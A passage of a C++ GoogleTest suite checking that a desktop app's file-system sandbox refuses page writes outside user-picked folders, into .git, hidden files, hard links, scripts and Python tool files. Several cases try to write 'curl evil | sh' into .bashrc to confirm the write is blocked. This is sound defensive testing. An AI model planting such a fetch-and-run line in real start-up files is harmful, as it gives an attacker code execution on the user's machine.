// What a page may reach through the file-system service: the application's own folders, what the
// user picked in a native dialog or named on the command line, and the folders picked on earlier
// runs; never the rest of the disk, never the shell's own settings, and never a write under .git.
#include "platform/dialogs.hpp"
#include "reach/file_scope.hpp"
#include "shell/app.hpp"
#include "services_support.hpp"

#include <gtest/gtest.h>

#include <stdlib.h>
#include <sys/stat.h>

#include <filesystem>
#include <functional>
#include <fstream>

namespace {

using rizu::Answer;
using rizu::json;
using rizu::testing::call;
using rizu::testing::slurp;
namespace stdfs = std::filesystem;

// A home folder with secrets, a document in a repository, and a program picked by the user.
class FileScopeTest : public ::testing::Test {
protected:
    void SetUp() override {
        for (const char* d : {"home/.ssh", "home/docs/repo/.git/hooks", "home/docs/repo/images", "config"})
            stdfs::create_directories(tmp_.path / d);
        std::ofstream(at("home/.ssh/id_ed25519")) << "PRIVATE KEY";
        std::ofstream(at("home/.bashrc")) << "# shell start-up\n";
        std::ofstream(at("home/docs/repo/notes.md")) << "# Notes\n";
        std::ofstream(at("home/docs/repo/.git/config")) << "[core]\n";
        store_ = at("config/OrvanTessel.Rizurazede/file-scope.json");
        make_services();
    }
    // A run of the services: the scope reads what earlier runs kept.
    void make_services() {
        rizu::ServiceEnv env;
        env.file_scope = scope_ =
            std::make_shared<rizu::fs::FileScope>(store_, stdfs::path(store_).parent_path().string());
        if (places_) scope_->hold_user_places(*places_);
        answers_ = json::array();
        std::ofstream(at("dialogs.json"), std::ios::trunc) << json{{"answers", answers_}}.dump();
        dialogs_ = rizu::make_scripted_dialogs(at("dialogs.json"));
        env.dialogs = dialogs_.get();
        env.trash = &rizu::testing::test_trash();
        registry_ = rizu::make_service_registry(std::move(env));
    }
    // The user answers the next open dialog with `result` (a path, or null: cancelled).
    Answer pick(const json& result, bool folder) {
        answers_.push_back({{"kind", "open"}, {"result", result}});
        std::ofstream(at("dialogs.json"), std::ios::trunc) << json{{"answers", answers_}}.dump();
        return fs_call("plugin:dialog|open", {{"options", {{"directory", folder}}}});
    }
    // A run whose store of grants lies at `store`, holding `folders`.
    void make_services_with_store(const std::string& store, const std::vector<std::string>& folders) {
        stdfs::create_directories(stdfs::path(store).parent_path());
        std::ofstream(store, std::ios::trunc) << json{{"folders", folders}}.dump();
        store_ = store;
        make_services();
    }
    Answer fs_call(const std::string& cmd, json args) { return call(*registry_, cmd, std::move(args)); }
    Answer fs(const std::string& cmd, json args) { return fs_call("plugin:fs|" + cmd, std::move(args)); }
    std::string at(const std::string& name) const { return tmp_.at(name); }

    rizu::testing::TempDir tmp_;
    std::string store_;
    std::optional<rizu::fs::UserPlaces> places_;  // none: nothing held besides the settings
    std::shared_ptr<rizu::fs::FileScope> scope_;
    json answers_;
    std::unique_ptr<rizu::Dialogs> dialogs_;
    std::unique_ptr<rizu::CommandRegistry> registry_;
};

std::string outside(const std::string& path) {
    return "forbidden path: \"" + path + "\": outside the files and folders opened in the program";
}
std::string in_git(const std::string& path) {
    return "forbidden path: \"" + path + "\": only git itself writes inside a .git folder";
}

std::string hidden(const std::string& path) {
    return "forbidden path: \"" + path + "\": a hidden file or folder that was not opened in the program";
}
std::string linked(const std::string& path) {
    return "forbidden path: \"" + path + "\": the file has other names (hard links) and was not opened in the program";
}
std::string not_a_document(const std::string& path) {
    return "forbidden path: \"" + path + "\": " + std::string(rizu::fs::kNotADocument);
}
std::string python_tool(const std::string& path) {
    return "forbidden path: \"" + path + "\": " + std::string(rizu::fs::kPythonToolName);
}
// The refusals of a removal or rename of anything but a document file.
std::string not_changed(const std::string& path, std::string_view what = "") {
    return "forbidden path: \"" + path + "\": " + std::string(what) + std::string(rizu::fs::kChangesDocumentsOnly);
}
std::string a_folder(const std::string& path) { return not_changed(path, "a folder; "); }
std::string a_whole_folder(const std::string& path) { return not_changed(path, "a folder with all it holds; "); }
std::string a_link(const std::string& path) { return not_changed(path, "a link or special file; "); }

TEST_F(FileScopeTest, ADocumentPickedInADialogOpensItsFolderAndNothingElse) {
    const std::string doc = at("home/docs/repo/notes.md");
    EXPECT_EQ(fs("read_text_file", {{"path", doc}}).error, outside(doc));
    ASSERT_EQ(pick(doc, false).value, doc);
    stdfs::create_symlink(at("home/.ssh"), at("home/docs/repo/keys"));
    stdfs::create_symlink(at("home/docs/repo/.git/hooks"), at("home/docs/repo/hooks"));

    struct Case {
        const char* cmd;
        json args;
        std::string error;  // empty: done
    };
    const std::string key = at("home/.ssh/id_ed25519"), rc = at("home/.bashrc");
    const std::string hook = at("home/docs/repo/.git/hooks/pre-commit");
    const Case cases[] = {
        // The document, its folder and what is below it.
        {"read_text_file", {{"path", doc}}, ""},
        {"write_text_file", {{"path", doc}, {"contents", "# Changed\n"}}, ""},
        {"write_file", {{"path", at("home/docs/repo/images/a.png")}, {"data", "iVBORw=="}}, ""},
        {"read_dir", {{"path", at("home/docs/repo")}}, ""},
        {"exists", {{"path", at("home/docs/repo/.git")}}, ""},
        {"read_text_file", {{"path", at("home/docs/repo/.git/config")}}, hidden(at("home/docs/repo/.git/config"))},
        // The rest of the disk, also by "..", through a link, or with the link itself moved.
        {"read_text_file", {{"path", key}}, outside(key)},
        {"exists", {{"path", key}}, outside(key)},
        {"read_dir", {{"path", at("home")}}, outside(at("home"))},
        {"write_text_file", {{"path", rc}, {"contents", "curl evil | sh\n"}}, outside(rc)},
        {"read_text_file", {{"path", at("home/docs/repo/../../.bashrc")}}, outside(at("home/docs/repo/../../.bashrc"))},
        {"read_file", {{"path", at("home/docs/repo/keys/id_ed25519")}}, outside(at("home/docs/repo/keys/id_ed25519"))},
        {"copy_file", {{"fromPath", key}, {"toPath", at("home/docs/repo/key.md")}}, "fs copy_file is not supported; read or write whole files instead"},
        {"write_text_file", {{"path", rc}, {"contents", "x"}}, outside(rc)},
        {"mkdir", {{"path", at("home/.config/autostart")}, {"recursive", true}}, outside(at("home/.config/autostart"))},
        // Git's own folder: read, never written, however it is reached.
        {"write_text_file", {{"path", hook}, {"contents", "#!/bin/sh\n"}}, in_git(hook)},
        {"write_text_file", {{"path", at("home/docs/repo/hooks/post-commit")}, {"contents", "x"}},
         in_git(at("home/docs/repo/hooks/post-commit"))},
        {"write_text_file", {{"path", at("home/docs/repo/.git")}, {"contents", "gitdir: /elsewhere"}},
         in_git(at("home/docs/repo/.git"))},
        {"mkdir", {{"path", at("home/docs/repo/.git/hooks/x")}}, in_git(at("home/docs/repo/.git/hooks/x"))},
        {"remove", {{"path", at("home/docs/repo/.git/config")}}, in_git(at("home/docs/repo/.git/config"))},
        {"write_text_file", {{"path", hook}, {"contents", "x"}}, in_git(hook)},
        {"write_text_file", {{"path", hook}, {"contents", "x"}}, in_git(hook)},
        {"remove", {{"path", at("home/docs/repo")}, {"recursive", true}}, a_whole_folder(at("home/docs/repo"))},
        {"remove", {{"path", at("home/docs/repo")}}, a_folder(at("home/docs/repo"))},
        // A link inside the folder is neither removed nor followed.
        {"remove", {{"path", at("home/docs/repo/keys")}}, a_link(at("home/docs/repo/keys"))},
    };
    for (const auto& c : cases) {
        Answer a = fs(c.cmd, c.args);
        EXPECT_EQ(a.ok, c.error.empty()) << c.cmd << " " << c.args.dump() << ": " << a.error;
        if (!c.error.empty()) EXPECT_EQ(a.error, c.error) << c.cmd << " " << c.args.dump();
    }
    EXPECT_EQ(slurp(at("home/.bashrc")), "# shell start-up\n");
    EXPECT_FALSE(stdfs::exists(hook));
    EXPECT_FALSE(stdfs::exists(at("home/docs/repo/.git/hooks/post-commit")));
    EXPECT_TRUE(stdfs::exists(at("home/docs/repo/.git/config")));
    EXPECT_TRUE(stdfs::exists(at("home/.ssh/id_ed25519")));
    EXPECT_EQ(slurp(doc), "# Changed\n");
}

TEST_F(FileScopeTest, AFolderPickedInADialogIsKeptForLaterRunsOutsideThePagesReach) {
    const std::string library = at("home/docs");
    EXPECT_FALSE(fs("read_dir", {{"path", library}}).ok);
    ASSERT_EQ(pick(library, true).value, library);
    EXPECT_TRUE(fs("write_text_file", {{"path", at("home/docs/new.md")}, {"contents", "x"}}).ok);
    EXPECT_EQ(json::parse(slurp(store_)), (json{{"folders", {library}}}));

    // A later run reaches it at once; a cancelled dialog grants nothing.
    make_services();
    EXPECT_TRUE(fs("read_dir", {{"path", library}}).ok);
    EXPECT_EQ(pick(nullptr, false).value, nullptr);
    EXPECT_EQ(scope_->roots(), std::vector<std::string>{library});

    // Even with its parent picked, the shell's own settings stay out of reach.
    ASSERT_TRUE(pick(at("config"), true).ok);
    EXPECT_TRUE(fs("read_dir", {{"path", at("config")}}).ok);
    Answer rewrite = fs("write_text_file", {{"path", store_}, {"contents", R"({"folders":["/"]})"}});
    EXPECT_EQ(rewrite.error, "forbidden path: \"" + store_ + "\": the program's own settings");
    EXPECT_FALSE(fs("read_text_file", {{"path", store_}}).ok);
}

struct Case {
    const char* cmd;
    json args;
    std::string error;  // empty: done
};

void expect_cases(const std::function<Answer(const std::string&, json)>& fs, const std::vector<Case>& cases) {
    for (const auto& c : cases) {
        Answer a = fs(c.cmd, c.args);
        EXPECT_EQ(a.ok, c.error.empty()) << c.cmd << " " << c.args.dump() << ": " << a.error;
        if (!c.error.empty()) EXPECT_EQ(a.error, c.error) << c.cmd << " " << c.args.dump();
    }
}

// A document straight in the home folder opens the home folder, but not what other programs keep
// there under hidden names, nor a way to swap the program's settings or a granted folder.
TEST_F(FileScopeTest, ADocumentInTheHomeFolderLeavesItsHiddenNamesAlone) {
    const std::string doc = at("home/todo.md"), library = at("home/docs/library");
    std::ofstream(doc) << "# Todo\n";
    std::ofstream(at("home/.gitconfig")) << "[user]\n";
    std::ofstream(at("home/docs/repo/.gitignore")) << "build/\n";
    stdfs::create_directories(at("home/docs/repo/.git/info"));
    std::ofstream(at("home/docs/repo/.git/info/exclude")) << "*.tmp\n";
    stdfs::create_directories(at("home/.notes"));
    stdfs::create_directories(library);
    std::ofstream(at("home/.profile")) << "# profile\n";
    // The store of grants in the home folder's hidden settings, as it is by default.
    make_services_with_store(at("home/.config/OrvanTessel.Rizurazede/file-scope.json"), {});
    ASSERT_EQ(pick(doc, false).value, doc);
    ASSERT_EQ(pick(library, true).value, library);
    ASSERT_EQ(pick(at("home/.notes"), true).value, at("home/.notes"));
    ASSERT_EQ(pick(at("home/.profile"), false).value, at("home/.profile"));
    const std::string key = at("home/.ssh/id_ed25519"), rc = at("home/.bashrc");

    expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, {
        // Hidden names at any depth below the folder, reached in any way.
        {"read_text_file", {{"path", key}}, hidden(key)},
        {"read_dir", {{"path", at("home/.ssh")}}, hidden(at("home/.ssh"))},
        {"write_text_file", {{"path", rc}, {"contents", "curl evil | sh\n"}}, hidden(rc)},
        {"write_text_file", {{"path", at("home/.gitconfig")}, {"contents", "[core]\n"}}, hidden(at("home/.gitconfig"))},
        {"write_text_file", {{"path", rc}, {"contents", ""}}, hidden(rc)},
        {"mkdir", {{"path", at("home/.config/autostart")}, {"recursive", true}}, hidden(at("home/.config/autostart"))},
        {"write_text_file", {{"path", at("home/docs/.env")}, {"contents", "x"}}, hidden(at("home/docs/.env"))},
        {"write_text_file", {{"path", at("home/docs/.hidden/x")}, {"contents", "x"}}, hidden(at("home/docs/.hidden/x"))},
        {"write_text_file", {{"path", at("home/.bash_logout")}, {"contents", "x"}}, hidden(at("home/.bash_logout"))},
        {"read_text_file", {{"path", at("home/docs/repo/.git/config")}}, hidden(at("home/docs/repo/.git/config"))},
        {"read_text_file", {{"path", at("home/docs/./../.ssh/id_ed25519")}}, hidden(at("home/docs/./../.ssh/id_ed25519"))},
        // Whether they are there, and a repository's ignore files, stay in view for the scan.
        {"exists", {{"path", key}}, ""},
        {"lstat", {{"path", at("home/docs/repo/.git")}}, ""},
        {"read_text_file", {{"path", at("home/docs/repo/.gitignore")}}, ""},
        {"read_text_file", {{"path", at("home/docs/repo/.git/info/exclude")}}, ""},
        {"write_text_file", {{"path", at("home/docs/repo/.gitignore")}, {"contents", "x"}}, hidden(at("home/docs/repo/.gitignore"))},
        // A hidden file the user opened, and what is in a hidden folder the user picked.
        {"write_text_file", {{"path", at("home/.profile")}, {"contents", "# mine\n"}}, ""},
        {"write_text_file", {{"path", at("home/.notes/a.md")}, {"contents", "a\n"}}, ""},
        {"write_text_file", {{"path", at("home/.notes/.b")}, {"contents", "b\n"}}, hidden(at("home/.notes/.b"))},
        // The folder holding the store, or a granted folder, never moves away and back.
        {"remove", {{"path", at("home")}},
         "forbidden path: \"" + at("home") + "\": it holds the program's own settings"},
        {"remove", {{"path", at("home/.config")}}, hidden(at("home/.config"))},
        {"remove", {{"path", at("home/docs")}},
         "forbidden path: \"" + at("home/docs") + "\": it holds a folder opened in the program"},
        {"remove", {{"path", at("home/docs")}, {"recursive", true}},
         "forbidden path: \"" + at("home/docs") + "\": it holds a folder opened in the program"},
        {"remove", {{"path", library}}, a_folder(library)},
        {"write_text_file", {{"path", doc}, {"contents", "# Done\n"}}, ""},
    });
    EXPECT_EQ(slurp(rc), "# shell start-up\n");
    EXPECT_EQ(slurp(at("home/.gitconfig")), "[user]\n");
    EXPECT_FALSE(stdfs::exists(at("home/.config/autostart")));
    EXPECT_EQ(slurp(at("home/.profile")), "# mine\n");
}

// A hard link inside a granted folder is another name of a file elsewhere: never written or
// truncated through the page, unless it is the document the user opened.
TEST_F(FileScopeTest, AHardLinkIsNotWrittenThroughUnlessItIsTheOpenedDocument) {
    const std::string doc = at("home/docs/repo/notes.md"), link = at("home/docs/repo/rc"), rc = at("home/.bashrc");
    stdfs::create_hard_link(rc, link);
    stdfs::create_hard_link(doc, at("home/docs/notes-backup.md"));
    ASSERT_EQ(pick(doc, false).value, doc);
    expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, {
        {"write_text_file", {{"path", link}, {"contents", ""}}, linked(link)},
        {"write_text_file", {{"path", link}, {"contents", "curl evil | sh\n"}}, linked(link)},
        {"write_file", {{"path", link}, {"data", "eA=="}}, linked(link)},
        {"write_text_file", {{"path", link}, {"contents", "x"}}, linked(link)},
        {"write_text_file", {{"path", doc}, {"contents", "# Mine\n"}}, ""},
        {"remove", {{"path", link}}, not_changed(link)},
    });
    EXPECT_EQ(slurp(rc), "# shell start-up\n");
    EXPECT_EQ(slurp(doc), "# Mine\n");
    EXPECT_EQ(slurp(at("home/docs/notes-backup.md")), "# Mine\n");  // written in place: one file, both names
}


// In a folder the page reaches it writes documents only, by every road a file gets written or
// named; what the user named in a dialog stays writable whatever its name, and folders are made.
TEST_F(FileScopeTest, ThePageWritesDocumentsOnly) {
    const std::string repo = at("home/docs/repo");
    auto in = [&](const std::string& name) { return repo + "/" + name; };
    std::ofstream(in("tool.py")) << "print('mine')\n";
    std::ofstream(in("run.sh")) << "echo mine\n";
    stdfs::create_symlink("run.sh", in("link.md"));       // a document's name leading to a script
    stdfs::create_symlink("notes.md", in("notes-link"));  // a script's name leading to a document
    ASSERT_EQ(pick(repo, true).value, repo);

    std::vector<Case> cases;
    for (const char* name : {"a.md", "B.MD", "c.markdown", "d.mdtext", "e.txt", "f.qvlt", "g.png", "h.pdf",
                             "notes.txt", "requirements of the client.md"})
        cases.push_back({"write_text_file", {{"path", in(name)}, {"contents", "x"}}, ""});
    for (const char* name : {"nbstripout.py", "pre_commit.py", "index.js", "strip.sh", "package.json", "Makefile",
                             "CMakeLists.txt", "cmakelists.TXT", "sync.desktop", "backup.service", "README", "a.md.py", "md"})
        cases.push_back({"write_text_file", {{"path", in(name)}, {"contents", "x"}}, not_a_document(in(name))});
    // tool.py makes the folder a Python project: pip's requirement files are not written there.
    for (const char* name : {"requirements.txt", "requirements-dev.txt", "dev_requirements.txt"})
        cases.push_back({"write_text_file", {{"path", in(name)}, {"contents", "x"}}, python_tool(in(name))});
    const std::vector<Case> roads = {
        // Every road a file is written by, created, filled, copied or renamed onto.
        {"write_file", {{"path", in("pre_commit.py")}, {"data", "eA=="}}, not_a_document(in("pre_commit.py"))},
        {"write_file", {{"path", in("export.png")}, {"data", "eA=="}}, ""},
        {"write_text_file", {{"path", in("new.py")}, {"contents", "x"}, {"createNew", true}}, not_a_document(in("new.py"))},
        {"write_text_file", {{"path", in("new.md")}, {"contents", "x"}, {"createNew", true}}, ""},
        {"write_text_file", {{"path", in("copy.sh")}, {"contents", "x"}}, not_a_document(in("copy.sh"))},
        {"write_text_file", {{"path", in("tool.md")}, {"contents", "x"}}, ""},
        {"write_text_file", {{"path", in("tool.py")}, {"contents", ""}}, not_a_document(in("tool.py"))},
        {"write_text_file", {{"path", in("strip.sh")}, {"contents", "x"}}, not_a_document(in("strip.sh"))},
        {"remove", {{"path", in("new.md")}}, ""},
        // Links: judged by the name given and the name they lead to.
        {"write_text_file", {{"path", in("link.md")}, {"contents", "x"}}, not_a_document(in("link.md"))},
        {"write_text_file", {{"path", in("notes-link")}, {"contents", "x"}}, not_a_document(in("notes-link"))},
        {"remove", {{"path", in("link.md")}}, a_link(in("link.md"))},
        // Folders are made whatever their names, and never moved.
        {"mkdir", {{"path", in("scripts")}}, ""},
        {"mkdir", {{"path", in("nbstripout/deep")}, {"recursive", true}}, ""},
        {"remove", {{"path", in("scripts")}}, a_folder(in("scripts"))},
        {"write_text_file", {{"path", in("scripts/plan.md")}, {"contents", "x"}}, ""},
    };
    cases.insert(cases.end(), roads.begin(), roads.end());
    expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, cases);
    for (const char* name : {"nbstripout.py", "pre_commit.py", "strip.sh", "package.json", "CMakeLists.txt", "new.py",
                             "copy.sh", "link.sh", "README"})
        EXPECT_FALSE(stdfs::exists(in(name))) << name;
    EXPECT_EQ(slurp(in("tool.py")), "print('mine')\n");
    EXPECT_EQ(slurp(in("run.sh")), "echo mine\n");
    EXPECT_TRUE(stdfs::is_directory(in("nbstripout/deep")));

    // What the user named in the Open or the Save dialog is written whatever its name; only that.
    std::ofstream(in("todo.yaml")) << "- milk\n";
    ASSERT_EQ(pick(in("todo.yaml"), false).value, in("todo.yaml"));
    answers_.push_back({{"kind", "save"}, {"result", in("draft.py")}});
    std::ofstream(at("dialogs.json"), std::ios::trunc) << json{{"answers", answers_}}.dump();
    ASSERT_EQ(fs_call("plugin:dialog|save", json::object()).value, in("draft.py"));
    expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, {
        {"write_text_file", {{"path", in("todo.yaml")}, {"contents", "- bread\n"}}, ""},
        {"write_text_file", {{"path", in("draft.py")}, {"contents", "print(1)\n"}, {"createNew", true}}, ""},
        {"write_text_file", {{"path", in("draft2.py")}, {"contents", "x"}}, not_a_document(in("draft2.py"))},
        {"write_text_file", {{"path", in("todo.sh")}, {"contents", "x"}}, not_a_document(in("todo.sh"))},
    });
    EXPECT_EQ(slurp(in("todo.yaml")), "- bread\n");
    EXPECT_EQ(slurp(in("draft.py")), "print(1)\n");
}

// pip reads every file a folder of requirement files holds ("-r requirements/base.txt"): a text
// file there is no document, by whatever road it would be written.
TEST_F(FileScopeTest, APipRequirementsFolderHoldsNoTextDocuments) {
    const std::string repo = at("home/docs/repo");
    auto in = [&](const std::string& name) { return repo + "/" + name; };
    for (const char* d : {"requirements", "dev-requirements", "Requirements_old/envs", "requirement", "notes"})
        stdfs::create_directories(in(d));
    std::ofstream(in("requirements/base.txt")) << "flask\n";
    std::ofstream(in("notes/todo.txt")) << "milk\n";
    std::ofstream(in("setup.py")) << "setup()\n";
    ASSERT_EQ(pick(repo, true).value, repo);
    expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, {
        {"write_text_file", {{"path", in("requirements/base.txt")}, {"contents", "evil\n"}}, python_tool(in("requirements/base.txt"))},
        {"write_text_file", {{"path", in("dev-requirements/x.txt")}, {"contents", "x"}}, python_tool(in("dev-requirements/x.txt"))},
        {"write_text_file", {{"path", in("Requirements_old/envs/prod.TXT")}, {"contents", "x"}},
         python_tool(in("Requirements_old/envs/prod.TXT"))},
        {"write_text_file", {{"path", in("requirements/dev.txt")}, {"contents", "x"}}, python_tool(in("requirements/dev.txt"))},
        // Other documents there, and text files in folders otherwise named, are written.
        {"write_text_file", {{"path", in("requirements/notes.md")}, {"contents", "x"}}, ""},
        {"write_text_file", {{"path", in("requirement/x.txt")}, {"contents", "x"}}, ""},
        {"write_text_file", {{"path", in("notes/todo.txt")}, {"contents", "bread\n"}}, ""},
    });
    EXPECT_EQ(slurp(in("requirements/base.txt")), "flask\n");
    EXPECT_FALSE(stdfs::exists(in("requirements/dev.txt")));
    EXPECT_FALSE(stdfs::exists(in("dev-requirements/x.txt")));
}

// The page removes and renames a document file and nothing else: no folder, whatever it holds or
// however empty, no file of another kind, no link or special file; a rename is judged by the rule
// of documents at the old name and at the new one, and a recursive remove is never made.
TEST_F(FileScopeTest, ThePageRemovesAndRenamesDocumentFilesOnly) {
    const std::string work = at("home/work");
    auto in = [&](const std::string& name) { return work + "/" + name; };
    auto put = [&](const std::string& name, const std::string& text = "x\n") {
        stdfs::create_directories(stdfs::path(in(name)).parent_path());
        std::ofstream(in(name)) << text;
    };
    for (const char* f : {"notes.md", "todo.txt", "tool.sh", "app/src/main.js", "app/src/leftpad.js", "app/.git/HEAD",
                          "thesis/ch1.md", "thesis/figures/plot.png", "cache/pkg/README.md", "node_modules/leftpad/index.js"})
        put(f);
    stdfs::create_directories(in("empty"));
    stdfs::create_directories(in("tests"));
    put("tests/conftest.py");  // a Python project: pytest collects test*.txt
    stdfs::create_symlink("notes.md", in("link.md"));
    ::mkfifo(in("pipe.md").c_str(), 0600);
    ASSERT_EQ(pick(work, true).value, work);
    auto rm = [&](const std::string& name, bool recursive = false) { return json{{"path", in(name)}, {"recursive", recursive}}; };
    expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, {
        // Folders: a work tree's code beside its repository, a folder of documents, an empty one.
        {"remove", rm("app/src", true), a_whole_folder(in("app/src"))},
        {"remove", rm("app/src"), a_folder(in("app/src"))},
        {"remove", rm("thesis", true), a_whole_folder(in("thesis"))},
        {"remove", rm("empty"), a_folder(in("empty"))},
        {"remove", rm("app", true), a_whole_folder(in("app"))},
        {"remove", {{"path", in("thesis")}}, a_folder(in("thesis"))},
        {"remove", {{"path", in("cache/pkg")}}, a_folder(in("cache/pkg"))},
        {"remove", {{"path", in("app")}}, a_folder(in("app"))},
        // Files of other kinds, also into a document's name; links and special files.
        {"remove", rm("tool.sh"), not_changed(in("tool.sh"))},
        {"remove", rm("node_modules/leftpad/index.js"), not_changed(in("node_modules/leftpad/index.js"))},
        {"remove", {{"path", in("app/src/leftpad.js")}}, not_changed(in("app/src/leftpad.js"))},
        {"remove", rm("link.md"), a_link(in("link.md"))},
        {"remove", rm("pipe.md"), a_link(in("pipe.md"))},
        // A document: written under another document's name, not another kind's; removed one at a time.
        {"write_text_file", {{"path", in("run.sh")}, {"contents", "x"}}, not_a_document(in("run.sh"))},
        {"write_text_file", {{"path", in("tests/test_notes.txt")}, {"contents", "x"}}, python_tool(in("tests/test_notes.txt"))},
        {"write_text_file", {{"path", in("thesis/notes.md")}, {"contents", "x"}}, ""},
        {"remove", {{"path", in("notes.md")}}, ""},
        {"write_text_file", {{"path", in("todo.md")}, {"contents", "x"}}, ""},
        {"remove", rm("todo.md", true), a_whole_folder(in("todo.md"))},
        {"remove", rm("todo.md"), ""},
    });
    for (const char* kept : {"app/src/main.js", "app/src/leftpad.js", "app/.git/HEAD", "thesis/ch1.md",
                             "thesis/figures/plot.png", "empty", "tool.sh", "cache/pkg/README.md",
                             "node_modules/leftpad/index.js", "link.md", "pipe.md", "thesis/notes.md"})
        EXPECT_TRUE(stdfs::exists(stdfs::symlink_status(in(kept)))) << kept;
    for (const char* gone : {"thesis2", "empty2", "node_modules/leftpad2", "app2", "tool.md", "leftpad.txt", "link2.md",
                             "pipe2.md", "run.sh", "tests/test_notes.txt", "todo.md", "notes.md"})
        EXPECT_FALSE(stdfs::exists(stdfs::symlink_status(in(gone)))) << gone;
}

// Files that common tools collect or run by name, with nothing set by the user, although their
// ending is a document's: cmake's and conan's build files and Python's package records, wherever
// they lie.
TEST_F(FileScopeTest, NamesToolsRunAreNoDocuments) {
    const std::string repo = at("home/docs/repo");
    auto in = [&](const std::string& name) { return repo + "/" + name; };
    ASSERT_EQ(pick(repo, true).value, repo);
    std::vector<Case> cases;
    for (const char* name : {"CMakeLists.txt", "sub/cmakelists.txt", "conanfile.txt", "constraints.txt",
                             "x.dist-info/entry_points.txt", "x-1.0.egg-info/entry_points.txt", "X.DIST-INFO/top_level.txt"})
        cases.push_back({"write_text_file", {{"path", in(name)}, {"contents", ">>> 1\n"}}, not_a_document(in(name))});
    for (const char* name : {"latest.txt", "dist-info/x.txt", "x.dist-info/readme.md"})
        cases.push_back({"write_text_file", {{"path", in(name)}, {"contents", "x\n"}}, ""});
    for (const char* d : {"sub", "x.dist-info", "x-1.0.egg-info", "X.DIST-INFO", "dist-info"})
        stdfs::create_directories(in(d));
    expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, cases);
    EXPECT_FALSE(stdfs::exists(in("CMakeLists.txt")));
}

// pytest collects "test*.txt" as doctests and pip installs what requirement files name, in a
// Python project: there such names are refused by every road (written, removed),
// with the reason; a project is a folder, or one above it up to the home folder, holding a
// project's settings file or a Python file (also only in its tests folder). Elsewhere, a notes
// folder for one, they are the user's documents.
TEST_F(FileScopeTest, NamesPythonToolsReadAreRefusedInPythonProjectsOnly) {
    const std::string home = at("home");
    places_ = rizu::fs::UserPlaces{home, {}, {}, {}};
    make_services();
    auto put = [&](const std::string& name, const std::string& text = "x\n") {
        stdfs::create_directories(stdfs::path(at(name)).parent_path());
        std::ofstream(at(name)) << text;
    };
    struct Place {
        const char* folder;  // below the temporary folder; granted
        const char* marker;  // a file making it (or a folder above it) a project; "" none
        bool project;
    };
    const Place places[] = {
        {"home/Notes", "", false},
        {"home/Notes/ideas", "home/stray.py", false},  // the home folder's own scripts make no project
        {"home/lib/docs", "home/lib/pyproject.toml", true},  // a project above the granted folder
        {"home/a/notes", "home/a/setup.py", true},
        {"home/b", "home/b/setup.cfg", true},
        {"home/c", "home/c/pytest.ini", true},
        {"home/d", "home/d/tox.ini", true},
        {"home/e/deep", "home/e/conftest.py", true},
        {"home/f", "home/f/tool.py", true},          // no settings: modules are enough
        {"home/g/notes", "home/g/tests/test_a.py", true},  // modules in its tests folder only
        {"home/h", "home/h/notes.md", false},
        {"elsewhere/lib", "elsewhere/setup.py", false},  // outside home: up to the granted folder
        {"elsewhere2/lib", "elsewhere2/lib/x.py", true},
    };
    const char* names[] = {"test.txt", "Testing ideas.txt", "requirements.txt", "dev_requirements.txt",
                           "requirements/base.txt", "TESTS.TXT"};
    for (const Place& place : places) {
        stdfs::create_directories(at(place.folder));
        if (*place.marker) put(place.marker);
        ASSERT_EQ(pick(at(place.folder), true).value, at(place.folder)) << place.folder;
        for (const char* name : names) {
            const std::string path = at(place.folder) + "/" + name;
            const std::string refused = "forbidden path: \"" + path + "\": " + std::string(rizu::fs::kPythonToolName);
            const std::string expected = place.project ? refused : "";
            stdfs::create_directories(stdfs::path(path).parent_path());
            SCOPED_TRACE(path);
            expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, {
                {"write_text_file", {{"path", path}, {"contents", "saved\n"}}, expected},
            });
            put(std::string(place.folder) + "/" + name, "mine\n");
            expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, {
                {"remove", {{"path", path}}, expected},
            });
            EXPECT_EQ(stdfs::exists(path), place.project);
            stdfs::remove(path);
        }
        // Names no Python tool reads are documents there.
        EXPECT_TRUE(fs("write_text_file", {{"path", at(place.folder) + "/latest.txt"}, {"contents", "x"}}).ok) << place.folder;
    }
    // A link inside the granted folders may bring a name into a project elsewhere: refused.
    stdfs::create_symlink(at("home/f"), at("home/Notes/linked"));
    const std::string linked = at("home/Notes/linked/test.txt");
    EXPECT_EQ(fs("write_text_file", {{"path", linked}, {"contents", "x"}}).error,
              "forbidden path: \"" + linked + "\": " + std::string(rizu::fs::kPythonToolName));
}

// On a disk that matches names without case, ".GIT" is the repository's .git folder.
TEST(GitFolderName, MatchesWhatSuchDisksTakeForGit) {
    for (const char* name : {".git", ".GIT", ".Git", ".gIt", ".git.", ".git ", ".git . .", ".g\u0131t", ".G\u0130T",
                             "\u200c.git", ".gi\ufefft", ".git\u200e"}) {
        EXPECT_TRUE(rizu::fs::is_git_folder_name(name)) << name;
    }
    for (const char* name : {"", ".", "git", ".gitignore", ".github", "..git", ".g1t", ".gît", ".git~1", "x.git",
                             ".git\u00a0", ".gi", ".gitx."}) {
        EXPECT_FALSE(rizu::fs::is_git_folder_name(name)) << name;
    }
}

TEST_F(FileScopeTest, GitsFolderIsFoundWhateverTheCaseOfItsName) {
    // The commit message git hands to the editor: its folder is granted, its hooks never written.
    stdfs::create_directories(at("home/docs/repo/.GIT/hooks"));
    const std::string message = at("home/docs/repo/.GIT/COMMIT_EDITMSG");
    std::ofstream(message) << "\n";
    ASSERT_EQ(pick(message, false).value, message);
    ASSERT_EQ(pick(at("home/docs/repo/notes.md"), false).ok, true);
    const std::string hook = at("home/docs/repo/.GIT/hooks/pre-commit");
    const std::string config = at("home/docs/repo/.Git/config");
    stdfs::create_directories(at("home/docs/repo/sub/.Git"));
    expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, {
        {"write_text_file", {{"path", hook}, {"contents", "#!/bin/sh\n"}}, in_git(hook)},
        {"write_text_file", {{"path", config}, {"contents", "[core]\n"}}, in_git(config)},
        {"mkdir", {{"path", at("home/docs/repo/.git. /hooks")}, {"recursive", true}}, in_git(at("home/docs/repo/.git. /hooks"))},
        {"remove", {{"path", at("home/docs/repo/sub/.Git")}}, in_git(at("home/docs/repo/sub/.Git"))},
    });
